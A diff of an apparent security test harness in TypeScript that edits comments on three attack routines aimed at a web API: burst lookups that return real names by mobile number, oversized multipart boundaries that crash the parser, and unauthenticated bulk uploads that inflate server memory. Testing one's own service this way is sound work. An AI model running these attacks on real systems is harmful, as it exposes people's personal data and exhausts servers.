@@ -22,7 +22,7 @@ export async function outsiderCost(kit: AttackKit, pid: number): Promise<void> {
   await uploadsWithoutSession(kit, pid);
 }
 
-// Item: 300 lookups answered in 132 ms with real names.
+// The attack: 300 lookups of a name by mobile number at once.
 async function namesByMobile(kit: AttackKit) {
   const answers = await burst(300, () => kit.post('api/user/getinfobymobile', { token: kit.tokens[2], mobile: M1 }));
   let named = 0;
@@ -32,7 +32,7 @@ async function namesByMobile(kit: AttackKit) {
   }
 }
 
-// Item: a boundary over 256 characters made the parser throw ("服务繁忙", a stack in the log).
+// The attack: a multipart boundary over 256 characters, which the parser throws on.
 async function longBoundaries(kit: AttackKit) {
   for (const length of [257, 300, 1000, 4000]) {
     for (const token of [undefined, kit.tokens[2]]) {
@@ -51,7 +51,7 @@ async function longBoundaries(kit: AttackKit) {
 
 const residentMb = (pid: number) => Number(/VmRSS:\s+(\d+)/.exec(readFileSync(`/proc/${pid}/status`, 'utf8'))?.[1] ?? 0) / 1024;
 
-// Item: 40 uploads of 4.9 MB with a made-up token were read into memory before the refusal.
+// The attack: 40 uploads of 4.9 MB at once with a made-up token.
 async function uploadsWithoutSession(kit: AttackKit, pid: number) {
   const before = residentMb(pid);
   let peak = before;
